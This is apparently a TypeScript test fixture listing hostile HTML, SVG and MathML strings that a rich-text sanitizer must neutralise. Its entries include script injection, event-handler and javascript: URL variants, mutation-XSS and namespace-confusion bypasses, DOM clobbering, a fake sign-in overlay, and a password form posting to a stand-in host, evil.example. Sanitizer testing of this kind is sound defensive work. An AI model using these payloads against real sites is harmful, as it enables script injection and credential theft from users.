// Hostile markup that the rich-text helper must render harmless. Every sample that could ever run
// calls `__xss()`, which the tests install as a trap before rendering; the helper's own test and
// the browser test both run the whole list.

/** Scripts in every spelling, and markup that hides one. */
const scripts = [
  '<script>__xss()</script>',
  '<SCRIPT SRC=data:text/javascript,__xss()></SCRIPT>',
  '<script src="https://evil.example/x.js"></script>',
  '<scr<script>ipt>__xss()</scr</script>ipt>',
  '<script/src="data:,__xss()"></script>',
  '<script type="module">__xss()</script>',
  '<<script>__xss();//<</script>',
  '<p>hello<script>__xss()</script>world</p>',
  '<script>/*</script><img src=x onerror=__xss()>*/</script>',
  '<template><script>__xss()</script></template>',
  '<div><template shadowrootmode="open"><img src=x onerror=__xss()></template></div>',
  '<? foo="><script>__xss()</script>">',
];

/** Event-handler attributes on elements that fire them by themselves or on a tap. */
const handlers = [
  '<img src=x onerror=__xss()>',
  '<IMG SRC=x ONERROR=__xss()>',
  '<img src=x onerror="&#95;&#95;xss()">',
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload=__xss()>',
  '<image src=x onerror=__xss()>',
  '<body onload=__xss()>',
  '<body onpageshow=__xss()>',
  '<div onmouseover=__xss()>hover me</div>',
  '<p onclick=__xss()>tap me</p>',
  '<a onclick=__xss()>tap me</a>',
  '<b onmouseenter=__xss()>bold</b>',
  '<span onpointerdown=__xss()>press</span>',
  '<h1 tabindex=1 onfocusin=__xss()>heading</h1>',
  '<li oncopy=__xss()>item</li>',
  '<input autofocus onfocus=__xss()>',
  '<select autofocus onfocus=__xss()></select>',
  '<textarea autofocus onfocus=__xss()></textarea>',
  '<button onclick=__xss()>Go</button>',
  '<details open ontoggle=__xss()><summary>x</summary></details>',
  '<video><source onerror=__xss()></video>',
  '<audio src=x onerror=__xss()></audio>',
  '<marquee onstart=__xss()>news</marquee>',
  '<object data=x onerror=__xss()></object>',
  '<dialog open onclose=__xss()>x</dialog>',
  '<custom-element onclick=__xss()>x</custom-element>',
  '<span style="animation:spin 1s" onanimationstart=__xss()>x</span>',
  '<img src=x:__xss(alt) onerror=eval(src) alt=0>',
  '<frameset onload=__xss()>',
];

/** Addresses that run script, in the attributes that take addresses. */
const addresses = [
  '<a href="javascript:__xss()">link</a>',
  '<a href="JaVaScRiPt:__xss()">link</a>',
  '<a href="java&#x09;script:__xss()">link</a>',
  '<a href="jav&#x0A;ascript:__xss()">link</a>',
  '<a href="&#106;avascript:__xss()">link</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058__xss()">link</a>',
  '<a href="javascript&colon;__xss()">link</a>',
  '<a href="  javascript:__xss()">link</a>',
  '<a href="&#x01;javascript:__xss()">link</a>',
  '<a href="javascript://%0a__xss()">link</a>',
  '<a href=javas&#99;ript:__xss()>link</a>',
  '<a href="vbscript:__xss()">link</a>',
  '<a href="data:text/html,<script>__xss()</script>">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygpPC9zY3JpcHQ+">link</a>',
  '<a href="data:image/svg+xml,<svg onload=__xss()>">link</a>',
  '<a id=x name=x href="javascript:__xss()">link</a>',
  '<img src="javascript:__xss()">',
  '<img srcset="javascript:__xss() 1x">',
  '<video poster="javascript:__xss()"></video>',
  '<table background="javascript:__xss()"><tr><td>x</td></tr></table>',
  '<input type=image src="javascript:__xss()">',
  '<iframe src="javascript:__xss()"></iframe>',
  '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>',
  '<iframe src="data:text/html,<script>parent.__xss()</script>"></iframe>',
  '<object data="javascript:__xss()"></object>',
  '<embed src="javascript:__xss()">',
  '<form action="javascript:__xss()"><button>Go</button></form>',
  '<form><button formaction="javascript:__xss()">Go</button></form>',
  '<isindex action="javascript:__xss()" type=image>',
  '<map name=m><area href="javascript:__xss()" shape=default></map><img usemap=#m src=x>',
  '<base href="javascript:__xss()//"><a href="/x">relative</a>',
  '<meta http-equiv="refresh" content="0;url=javascript:__xss()">',
  '<link rel=import href="data:text/html,<script>parent.__xss()</script>">',
];

/** SVG: scripts, animations that write handlers or addresses, and HTML smuggled inside. */
const svgVectors = [
  '<svg onload=__xss()>',
  '<svg><script>__xss()</script></svg>',
  '<svg><script href="data:,__xss()"/></svg>',
  '<svg><a xlink:href="javascript:__xss()"><text x=20 y=20>tap</text></a></svg>',
  '<svg><a href="javascript:__xss()"><text x=20 y=20>tap</text></a></svg>',
  '<svg><animate onbegin=__xss() attributeName=x dur=1s>',
  '<svg><set attributeName=onmouseover to=__xss()>',
  '<svg><a><animate attributeName=href values="javascript:__xss()"/><text x=20 y=20>tap</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='__xss()'/></svg>#x\"/></svg>",
  '<svg><foreignObject><img src=x onerror=__xss()></foreignObject></svg>',
  '<svg><image href=x onerror=__xss()>',
  '<svg><desc><img src=x onerror=__xss()></desc></svg>',
  '<svg><title><img src=x onerror=__xss()></title></svg>',
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">__xss()</handler></svg>',
  '<svg><iframe src="javascript:__xss()"></iframe></svg>',
];

/** MathML: links on math elements and the namespace confusions behind known bypasses. */
const mathVectors = [
  '<math href="javascript:__xss()">tap</math>',
  '<math><maction actiontype="statusline#" xlink:href="javascript:__xss()">tap</maction></math>',
  '<math><mi xlink:href="data:x,<script>__xss()</script>">x</mi></math>',
  '<math><style><img src=x onerror=__xss()></style></math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=__xss()></annotation-xml></math>',
  '<math><semantics><annotation-xml encoding="application/xhtml+xml"><script>__xss()</script></annotation-xml></semantics></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss()>',
  '<math><mi><mglyph><malignmark><style><img src=x onerror=__xss()>',
  '<math><mtext><mglyph><svg><mtext><style><path id="</style><img onerror=__xss() src>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss()>',
];

/** Markup that a browser parses differently once it is written out and read again. */
const mutations = [
  '<svg></p><style><a id="</style><img src=1 onerror=__xss()>">',
  '<svg><p><style><img src=x onerror=__xss()></style></p></svg>',
  '<noscript><p title="</noscript><img src=x onerror=__xss()>"></noscript>',
  '<noscript><img src=x onerror=__xss()></noscript>',
  '<noembed><img title="</noembed><img src=x onerror=__xss()>"></noembed>',
  '<noframes><img title="</noframes><img src=x onerror=__xss()>"></noframes>',
  '<iframe><img title="</iframe><img src=x onerror=__xss()>"></iframe>',
  '<style><img title="</style><img src=x onerror=__xss()>"></style>',
  '<title><img src=x onerror=__xss()></title>',
  '<textarea><img title="</textarea><img src=x onerror=__xss()>"></textarea>',
  '<xmp><img title="</xmp><img src=x onerror=__xss()>"></xmp>',
  '<listing>&lt;img src=x onerror=__xss()&gt;</listing>',
  '<a title="&lt;/a&gt;&lt;img src=x onerror=__xss()&gt;">x</a>',
  '<!--<img src="--><img src=x onerror=__xss()//">',
  '<![CDATA[><img src=x onerror=__xss()>]]>',
  '<img alt="<x" title="/><img src=x onerror=__xss()>">',
  '<div><template><img title="</template><img src=x onerror=__xss()>"></template></div>',
  '<plaintext><img src=x onerror=__xss()>',
];

/** Attributes written badly on purpose: no quotes, odd separators, unclosed tags. */
const brokenAttributes = [
  '<img src=x onerror=__xss()//',
  '<img/src/onerror=__xss()>',
  '<img src="x"onerror="__xss()">',
  '<img src=x onerror\n=__xss()>',
  '<img src=x\tonerror=__xss()>',
  '<img """><script>__xss()</script>">',
  '<img src=`x` onerror=__xss()>',
  "<img src=x onerror='__xss()'",
  '<IMG SRC=x onerror=__xss() <b>',
  '<img src=x one\u0000rror=__xss()>',
  '<a href="x" onmouseover="__xss()"x="',
  '<div id="x" / onclick="__xss()">x</div>',
  '<body/onload=__xss()>',
  '<img src=x onerror=__xss() x=">',
  '<img src="x" onerror=__xss() <',
];

/** Forms, frames, plug-ins and page-level elements: none runs a script, none belongs in a text. */
const embedded = [
  '<form action="https://evil.example/steal"><input name=password type=password><button>Sign in</button></form>',
  '<iframe src="https://evil.example/"></iframe>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<portal src="https://evil.example/"></portal>',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<keygen autofocus onfocus=__xss()>',
];

/** Styles that load content, run script in old engines or lay a fake screen over the app. */
const styles = [
  '<div style="background:url(javascript:__xss())">x</div>',
  '<div style="background-image:url(\'https://evil.example/track.png\')">x</div>',
  '<p style="width:expression(__xss())">x</p>',
  '<div style="behavior:url(x.htc)">x</div>',
  '<span style="-moz-binding:url(x.xml#xss)">x</span>',
  '<div style="position:fixed;inset:0;z-index:99;background:#fff">Please sign in again</div>',
  "<style>@import 'https://evil.example/x.css';</style>",
  '<style>body{background:url("javascript:__xss()")}</style>',
];

/** Names that would clobber the document's own properties. */
const clobbering = [
  '<img name=cookie src=x>',
  '<form id=location></form>',
  '<a id=__proto__ href=#>x</a>',
  '<input name=attributes>',
];

/**
 * Joins the groups into the one list that the tests walk through, so a new group has no effect
 * until it is spread here. The trap alone cannot judge every entry: some never call `__xss()`,
 * such as the form with a password field, the fixed layer that asks to sign in again, or `<form
 * id=location>`. For those the rendered result itself has to be looked at. The strings must stay
 * exactly as written, since the odd quotes, the unclosed tags and the control characters are what
 * each sample is about. The type is readonly because several tests share the array.
 */
export const hostileMarkup: readonly string[] = [
  ...scripts,
  ...handlers,
  ...addresses,
  ...svgVectors,
  ...mathVectors,
  ...mutations,
  ...brokenAttributes,
  ...embedded,
  ...styles,
  ...clobbering,
];

/** What the trap does to every element of shown markup, besides a tap: the events a page may see. */
export const provokedEvents: readonly string[] = [
  'error',
  'load',
  'focus',
  'focusin',
  'mouseover',
  'mouseenter',
  'pointerdown',
  'animationstart',
  'toggle',
  'copy',
  'begin',
  'start',
  'close',
  'pageshow',
];
